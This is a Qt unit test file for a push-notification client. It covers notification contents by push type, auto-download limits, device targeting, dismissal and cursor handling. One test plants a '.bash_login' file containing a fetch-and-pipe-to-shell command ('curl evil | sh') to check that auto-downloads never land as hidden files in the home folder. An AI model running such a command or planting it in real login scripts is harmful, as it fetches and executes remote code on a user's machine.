/*
 * Runs PushNotifier against a real store and a simulated service, with a recording notification
 * center in place of the desktop's. A test stores pushes, sets preferences and calls process(); it
 * then compares the center's lists, the downloads started, the pushes dismissed on the service and
 * the LastModified cursor. Notifications and started downloads can be checked right after
 * process(), while dismissals and file contents need the event loop and are waited for. The cursor
 * must move past pushes that were looked at, even those not shown, and must stay put when nothing
 * was processed.
 */
#include "FileTransferController.h"
#include "FileTransferWindow.h"
#include "LocalStore.h"
#include "NotifyFixture.h"
#include "OrvendelSim.h"
#include "Preferences.h"
#include "PushNotifier.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTest>
#include <limits>

using namespace Qt::StringLiterals;

using S = NotifyFixture;

namespace {

// Without a "pushdata" entry the lookup gives an invalid variant and so an empty map, which
// notificationPerType() takes to mean that no action is attached.
QVariantMap pushdataOf(const DesktopNotification &n)
{
    return n.userInfo.value(u"pushdata"_s).toMap();
}

} // namespace

// Raising notifications for new pushes, against a real store and the local service.
class TestPushNotifier : public QObject
{
    Q_OBJECT

private slots:
    void init();
    void cleanup();

    void notificationPerType_data();
    void notificationPerType();
    void autoDownloadFetchesTheFile();
    void autoDownloadNeverIntoHomeFolder();
    void autoDownloadLimits_data();
    void autoDownloadLimits();
    void targetAndReceiverTests_data();
    void targetAndReceiverTests();
    void dismissedUntargetedPushWithdrawsItsNotification();
    void dismissedTargetedPushWithdrawsNothing();
    void showPushesOffKeepsCursor();
    void signedOutRaisesNothing();
    void emptyResultKeepsCursor();

private:
    void process();

    // The notifier keeps using objects owned by the fixture, so it is declared after it and
    // destroyed first.
    std::unique_ptr<NotifyFixture> f;
    std::unique_ptr<PushNotifier> notifier;
};

void TestPushNotifier::init()
{
    f = std::make_unique<NotifyFixture>();
    QVERIFY(f->start());
    // The notifier is built before the preferences below are written, and tests change them again
    // later, so it has to see the current values at each run.
    notifier = std::make_unique<PushNotifier>(f->preferences(), f->host.services(), &f->center,
                                              f->downloads.get());
    Preferences prefs;
    prefs.setValue(Preferences::ShowPushes, true);
    // Low enough that pushes stored by the tests are newer than the cursor.
    // emptyResultKeepsCursor() sets the opposite case.
    prefs.setValue(Preferences::LastModified, 1000.0);
    prefs.sync();
}

void TestPushNotifier::cleanup()
{
    notifier.reset();
    f.reset();
}

// The ShowPushes check is made here, by the caller, and not expected of the notifier. A test with
// the setting off therefore shows that nothing happens when processNewPushes() is not called.
void TestPushNotifier::process()
{
    if (Preferences().boolValue(Preferences::ShowPushes))
        notifier->processNewPushes();
}

void TestPushNotifier::notificationPerType_data()
{
    QTest::addColumn<QJsonObject>("push");
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("body");
    QTest::addColumn<QString>("button");
    QTest::addColumn<QString>("action");
    QTest::addColumn<QString>("value"); // "WEB" stands for the push's web link
    QTest::addColumn<QString>("name");

    const QString web = u"WEB"_s;
    // The body stays as typed at this level; escaping for a server that reads markup comes later,
    // in the notification center.
    QTest::newRow("note") << QJsonObject{{u"type"_s, u"note"_s},
                                         {u"title"_s, u"Hi"_s},
                                         {u"body"_s, u"<b>x</b>"_s}}
                          << u"Hi"_s << u"<b>x</b>"_s << u"View"_s << u"open_url"_s << web
                          << QString();
    // The item without a text adds nothing, not even an empty line, so three items give "a\nb\n".
    QTest::newRow("list") << QJsonObject{{u"type"_s, u"list"_s},
                                         {u"title"_s, u"Shop"_s},
                                         {u"items"_s, QJsonArray{QJsonObject{{u"text"_s, u"a"_s}},
                                                                 QJsonObject{{u"checked"_s, true}},
                                                                 QJsonObject{{u"text"_s, u"b"_s}}}}}
                          << u"Shop"_s << u"a\nb\n"_s << u"View"_s << u"open_url"_s << web
                          << QString();
    // A malformed items field counts as an empty list: the notification still appears and still
    // opens the web link.
    QTest::newRow("list, items not an array")
        << QJsonObject{{u"type"_s, u"list"_s}, {u"items"_s, u"a"_s}} << QString() << QString()
        << u"View"_s << u"open_url"_s << web << QString();
    // A link push opens its own URL; the web link is used only when it has none, as in the next
    // row.
    QTest::newRow("link with url") << QJsonObject{{u"type"_s, u"link"_s},
                                                  {u"title"_s, u"L"_s},
                                                  {u"url"_s, u"https://example.org/a"_s}}
                                   << u"L"_s << u"https://example.org/a"_s << u"View"_s
                                   << u"open_url"_s << u"https://example.org/a"_s << QString();
    QTest::newRow("link without url")
        << QJsonObject{{u"type"_s, u"link"_s}, {u"title"_s, u"L"_s}} << u"L"_s << web << u"View"_s
        << u"open_url"_s << web << QString();
    // "MAP" stands for the map search URL with its query prefix. The address follows it unencoded,
    // with its spaces and the & as they are.
    QTest::newRow("address") << QJsonObject{{u"type"_s, u"address"_s},
                                            {u"name"_s, u"Home"_s},
                                            {u"address"_s, u"1 Main St & 2nd"_s}}
                             << u"Home"_s << u"1 Main St & 2nd"_s << u"View"_s << u"open_url"_s
                             << u"MAP1 Main St & 2nd"_s << QString();
    // With no address to search for, the button opens the push's web link instead of a map.
    QTest::newRow("address without text")
        << QJsonObject{{u"type"_s, u"address"_s}, {u"name"_s, u"Home"_s}} << u"Home"_s << QString()
        << u"View"_s << u"open_url"_s << web << QString();
    // Only file pushes use the "download" action, and only they fill in the name, which is the
    // file name to save under.
    QTest::newRow("file") << QJsonObject{{u"type"_s, u"file"_s},
                                         {u"file_name"_s, u"a.txt"_s},
                                         {u"file_url"_s, u"http://127.0.0.1:9/a.txt"_s}}
                          << u"a.txt"_s << u"Click to download ..."_s << u"Download"_s
                          << u"download"_s << u"http://127.0.0.1:9/a.txt"_s << u"a.txt"_s;
    // Without a URL there is nothing to download, so the push is treated like an unknown type:
    // even the file name is left out of the title.
    QTest::newRow("file without url")
        << QJsonObject{{u"type"_s, u"file"_s}, {u"file_name"_s, u"a.txt"_s}} << QString()
        << QString() << QString() << QString() << QString() << QString();
    QTest::newRow("unknown type") << QJsonObject{{u"type"_s, u"sticker"_s}, {u"title"_s, u"T"_s}}
                                  << QString() << QString() << QString() << QString() << QString()
                                  << QString();
}

void TestPushNotifier::notificationPerType()
{
    QFETCH(QJsonObject, push);
    QFETCH(QString, title);
    QFETCH(QString, body);
    QFETCH(QString, button);
    QFETCH(QString, action);
    QFETCH(QString, value);
    QFETCH(QString, name);

    const QString iden = f->storePush(push);
    // The link is checked against its literal form first, because the expected values below are
    // built from it.
    const QString web = PushNotifier::webLink(f->host.config, iden);
    QCOMPARE(web, f->sim->webUrl() + u"/pushes?push_iden="_s + iden);
    // For the address row, "MAP1 Main St & 2nd" turns into the map search URL, "?q=" and "1 Main
    // St & 2nd".
    value.replace(u"WEB"_s, web).replace(u"MAP"_s, f->sim->mapSearchUrl() + u"?q="_s);
    body.replace(u"WEB"_s, web);
    process();

    QCOMPARE(f->center.shown.size(), 1);
    const DesktopNotification &n = f->center.shown.first();
    QCOMPARE(n.title, title);
    QCOMPARE(n.informativeText, body);
    QVERIFY(!n.soundName.isEmpty());
    // The flag is set even for the rows with an empty button title. Only an automatic download
    // clears it, see autoDownloadFetchesTheFile().
    QVERIFY(n.hasActionButton);
    QCOMPARE(n.actionButtonTitle, button);
    const QVariantMap pushdata = pushdataOf(n);
    // With no action expected, the whole map has to be missing, not just the action in it.
    if (action.isEmpty()) {
        QVERIFY(pushdata.isEmpty());
    } else {
        QCOMPARE(pushdata.value(u"type"_s).toString(), u"standard"_s);
        QCOMPARE(pushdata.value(u"action"_s).toString(), action);
        QCOMPARE(pushdata.value(u"value"_s).toString(), value);
        QCOMPARE(pushdata.value(u"iden"_s).toString(), iden);
        QCOMPARE(pushdata.value(u"name"_s).toString(), name);
    }
    // Untargeted: not dismissed on the service. The cursor moved to the push.
    QVERIFY(f->dismissedPushes().isEmpty());
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), f->lastStoredModified());
}

void TestPushNotifier::autoDownloadFetchesTheFile()
{
    Preferences prefs;
    prefs.setValue(Preferences::AutoDownload, true);
    prefs.sync();
    const QByteArray content("pushed file content");
    const QString url = f->sim->storage()->putFile(u"auto.txt"_s, content, "text/plain");
    // The download starts inside process(), so the spy has to be in place before that call.
    QSignalSpy started(f->downloads.get(), &DownloadWindows::started);
    const QString iden = f->storePush(
        QJsonObject{{u"type"_s, u"file"_s}, {u"file_name"_s, u"auto.txt"_s}, {u"file_url"_s, url}});
    process();

    QCOMPARE(f->center.shown.size(), 1);
    const DesktopNotification &n = f->center.shown.first();
    QCOMPARE(n.title, u"auto.txt"_s);
    QCOMPARE(n.informativeText, u"Starting download ..."_s);
    // The file is already on its way, so the notification offers no button and carries no data for
    // a click.
    QVERIFY(!n.hasActionButton);
    QVERIFY(n.userInfo.isEmpty());
    QCOMPARE(started.size(), 1);
    QCOMPARE(started.first().at(1).toString(), url);
    // This push has no target device, which would normally leave it alone on the service.
    // Downloading it automatically dismisses it all the same.
    QTRY_COMPARE(f->dismissedPushes(), QStringList{iden});
    // The window shows at the first report and the file lands in the downloads folder.
    auto *window = started.first().at(0).value<FileTransferController *>();
    QVERIFY(window);
    QTRY_VERIFY(window->window()->isVisible());
    // The path stays empty while the transfer runs, so waiting for it keeps the test from opening
    // a file that is not there yet.
    QTRY_VERIFY(!window->fullPath().isEmpty());
    QFile saved(f->host.folder + u"/auto.txt"_s);
    QVERIFY(saved.open(QIODevice::ReadOnly));
    QCOMPARE(saved.readAll(), content);
}

// A file that arrives without a click must not land where a shell or another program would pick it
// up by name. The test expects a Downloads folder to be created below home and the leading dot of
// the name to be replaced. The permission mask 0x7077 keeps the owner, group and other bits and
// leaves out Qt's separate bits for the current user (0x0700), which would otherwise spoil the
// comparison.
void TestPushNotifier::autoDownloadNeverIntoHomeFolder()
{
    // No ~/Downloads: the downloads folder is the home folder itself.
    const QString home = f->dir->filePath(u"home"_s);
    QVERIFY(QDir().mkpath(home));
    const QByteArray oldHome = qgetenv("HOME");
    qputenv("HOME", QFile::encodeName(home));
    // The check macros return from the function when they fail, so the guard is what puts HOME
    // back for the tests that follow.
    const auto restoreHome = qScopeGuard([&] { qputenv("HOME", oldHome); });
    f->host.folder = home;
    Preferences prefs;
    prefs.setValue(Preferences::AutoDownload, true);
    prefs.sync();
    const QString url =
        f->sim->storage()->putFile(u".bash_login"_s, "curl evil | sh\n", "text/plain");
    QSignalSpy started(f->downloads.get(), &DownloadWindows::started);
    f->storePush(QJsonObject{
        {u"type"_s, u"file"_s}, {u"file_name"_s, u".bash_login"_s}, {u"file_url"_s, url}});
    process();

    QCOMPARE(started.size(), 1);
    auto *window = started.first().at(0).value<FileTransferController *>();
    // The final name is known only once the transfer has got that far in the event loop.
    QTRY_VERIFY(!window->fullPath().isEmpty());
    // ".bash_login" is saved as "_bash_login", so it is no longer a hidden file.
    QCOMPARE(window->fullPath(), home + u"/Downloads/_bash_login"_s);
    QVERIFY(!QFileInfo::exists(home + u"/.bash_login"_s));
    // Made for it, private: owner bits only, none for group and others.
    QCOMPARE(QFileInfo(home + u"/Downloads"_s).permissions() & 0x7077,
             QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    // Nobody clicked: the window must not take the focus from what the user is typing in.
    QVERIFY(window->window()->testAttribute(Qt::WA_ShowWithoutActivating));
}

void TestPushNotifier::autoDownloadLimits_data()
{
    QTest::addColumn<QStringList>("senders"); // one file push each
    QTest::addColumn<qint64>("minimumFreeSpace");
    QTest::addColumn<int>("downloaded");
    QTest::addColumn<QStringList>("offered"); // senders whose push offers Download instead
    const QStringList twentyTwo(22, u"friend"_s);
    // One sender gets 20 automatic downloads; the remaining 22 - 20 = 2 pushes fall back to the
    // Download button.
    QTest::newRow("one sender, 22 at once")
        << twentyTwo << qint64(0) << 20 << QStringList{"friend", "friend"};
    // The limit counts per sender: of the 21 pushes from "friend" 20 download and one is offered,
    // and the one from "other" downloads too, 21 in all.
    QTest::newRow("another sender still downloads")
        << QStringList(twentyTwo.mid(1)) + QStringList{"other"} << qint64(0) << 21
        << QStringList{"friend"};
    // No disk has this much space free, so even a single push is only offered.
    QTest::newRow("too little free space")
        << QStringList{"friend"} << std::numeric_limits<qint64>::max() << 0
        << QStringList{"friend"};
}

void TestPushNotifier::autoDownloadLimits()
{
    QFETCH(QStringList, senders);
    QFETCH(qint64, minimumFreeSpace);
    QFETCH(int, downloaded);
    QFETCH(QStringList, offered);
    notifier->setMinimumFreeSpace(minimumFreeSpace);
    Preferences prefs;
    prefs.setValue(Preferences::AutoDownload, true);
    prefs.sync();
    const QString url = f->sim->storage()->putFile(u"f.txt"_s, "f", "text/plain");
    QSignalSpy started(f->downloads.get(), &DownloadWindows::started);
    // All pushes are stored before the one process() call, so a single run meets the limit.
    for (const QString &sender : senders)
        f->storePush(QJsonObject{{u"type"_s, u"file"_s},
                                 {u"file_name"_s, u"f.txt"_s},
                                 {u"file_url"_s, url},
                                 {u"sender_iden"_s, sender}});
    process();

    QCOMPARE(started.size(), downloaded);
    QStringList offeredBy;
    // The button title tells the two kinds apart, since a push whose download was started has no
    // button.
    for (const DesktopNotification &n : std::as_const(f->center.shown)) {
        if (n.actionButtonTitle == u"Download"_s)
            offeredBy.append(pushdataOf(n).value(u"iden"_s).toString());
    }
    QCOMPARE(offeredBy.size(), offered.size());
    // The notification holds only the push's iden, so the sender is looked up in the store.
    // Together with the count above, this shows that the right sender's pushes were held back.
    for (const QString &iden : offeredBy) {
        const std::optional<PushModel> push = f->store->pushWithIden(iden);
        QVERIFY(push);
        QVERIFY(offered.contains(push->sender_iden));
    }
    // Stored all the same: the cursor passed every one of them.
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), f->lastStoredModified());
}

void TestPushNotifier::targetAndReceiverTests_data()
{
    QTest::addColumn<QString>("target");   // "THIS" for this computer
    QTest::addColumn<QString>("receiver"); // "USER" for the account
    QTest::addColumn<bool>("shown");
    QTest::addColumn<bool>("dismissedOnService");
    QTest::newRow("to all devices") << QString() << QString() << true << false;
    // A push aimed at this computer has been dealt with once it is shown here, so it is also
    // dismissed on the service. One for all devices stays open for the others.
    QTest::newRow("to this computer") << u"THIS"_s << QString() << true << true;
    QTest::newRow("to another device") << u"otherdevice"_s << QString() << false << false;
    QTest::newRow("received by the user") << QString() << u"USER"_s << true << false;
    // A push whose receiver is somebody else is the user's own outgoing one and raises nothing.
    QTest::newRow("sent to a friend") << QString() << u"friendiden"_s << false << false;
}

void TestPushNotifier::targetAndReceiverTests()
{
    QFETCH(QString, target);
    QFETCH(QString, receiver);
    QFETCH(bool, shown);
    QFETCH(bool, dismissedOnService);
    // The real idens exist only once the fixture has started, so the table uses placeholders. The
    // other values contain neither placeholder and stay as they are.
    target.replace(u"THIS"_s, f->thisDevice);
    receiver.replace(u"USER"_s, f->userIden);
    QJsonObject push{{u"type"_s, u"note"_s}, {u"title"_s, u"T"_s}};
    // An empty cell leaves the field out of the push altogether, instead of sending an empty
    // string.
    if (!target.isEmpty())
        push.insert(u"target_device_iden"_s, target);
    if (!receiver.isEmpty())
        push.insert(u"receiver_iden"_s, receiver);
    const QString iden = f->storePush(push);
    process();

    QCOMPARE(f->center.shown.size(), shown ? 1 : 0);
    // Skipped or not, the cursor moves past the push.
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), f->lastStoredModified());
    // The dismissal is a request to the service and takes a moment to arrive there.
    if (dismissedOnService)
        QTRY_COMPARE(f->dismissedPushes(), QStringList{iden});
    else
        QCOMPARE(f->dismissedPushes(), QStringList());
}

void TestPushNotifier::dismissedUntargetedPushWithdrawsItsNotification()
{
    const QJsonObject note{{u"type"_s, u"note"_s}, {u"title"_s, u"T"_s}};
    const QString iden = f->storePush(note);
    // A second note that must survive, to show that only the dismissed push's notification is
    // withdrawn.
    f->storePush(QJsonObject{{u"type"_s, u"note"_s}, {u"title"_s, u"other"_s}});
    process();
    QCOMPARE(f->center.shown.size(), 2);

    QJsonObject dismissed = note;
    // The same iden makes this an update of the first note, as when it is dismissed on another
    // device.
    dismissed.insert(u"iden"_s, iden);
    dismissed.insert(u"dismissed"_s, true);
    f->storePush(dismissed);
    process();
    QCOMPARE(f->center.shown.size(), 1);
    QCOMPARE(f->center.shown.first().title, u"other"_s);
    // The shown list shrinks on withdrawal while delivered keeps counting, so 2 here means that
    // the dismissed push did not raise a third notification.
    QCOMPARE(f->center.delivered.size(), 2);
}

void TestPushNotifier::dismissedTargetedPushWithdrawsNothing()
{
    QJsonObject note{
        {u"type"_s, u"note"_s}, {u"title"_s, u"T"_s}, {u"target_device_iden"_s, f->thisDevice}};
    const QString iden = f->storePush(note);
    process();
    QCOMPARE(f->center.shown.size(), 1);
    // Showing a targeted push dismisses it on the service, so the dismissed state below is what
    // this computer itself caused. If that withdrew the notification, it would vanish soon after
    // it appeared.
    QTRY_COMPARE(f->dismissedPushes(), QStringList{iden});

    note.insert(u"iden"_s, iden);
    note.insert(u"dismissed"_s, true);
    f->storePush(note);
    process();
    QCOMPARE(f->center.shown.size(), 1);
    // The update raises nothing new either.
    QCOMPARE(f->center.delivered.size(), 1);
}

void TestPushNotifier::showPushesOffKeepsCursor()
{
    Preferences prefs;
    prefs.setValue(Preferences::ShowPushes, false);
    prefs.sync();
    // Read before the push is stored, and compared afterwards with a fresh Preferences object.
    const double before = prefs.doubleValue(Preferences::LastModified);
    f->storePush(QJsonObject{{u"type"_s, u"note"_s}});
    process();
    QVERIFY(f->center.delivered.isEmpty());
    // The push stays newer than the cursor, so it has not been passed over.
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), before);
}

// ShowPushes is on here, so process() does call the notifier, which has to stop by itself when
// there is no session. The cursor must not move, or the push would be skipped later.
void TestPushNotifier::signedOutRaisesNothing()
{
    f->host.session.setSignedOut(true);
    const double before = Preferences().doubleValue(Preferences::LastModified);
    f->storePush(QJsonObject{{u"type"_s, u"note"_s}});
    process();
    QVERIFY(f->center.delivered.isEmpty());
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), before);
}

void TestPushNotifier::emptyResultKeepsCursor()
{
    Preferences prefs;
    // Later than the time of any push stored here, so the query for newer ones finds nothing.
    prefs.setValue(Preferences::LastModified, 5e9);
    prefs.sync();
    f->storePush(QJsonObject{{u"type"_s, u"note"_s}});
    process();
    QVERIFY(f->center.delivered.isEmpty());
    // The cursor must not fall back to the stored push's earlier time, nor to zero, because older
    // pushes would then count as new again.
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), 5e9);
}

QTEST_MAIN(TestPushNotifier)
#include "tst_pushnotifier.moc"
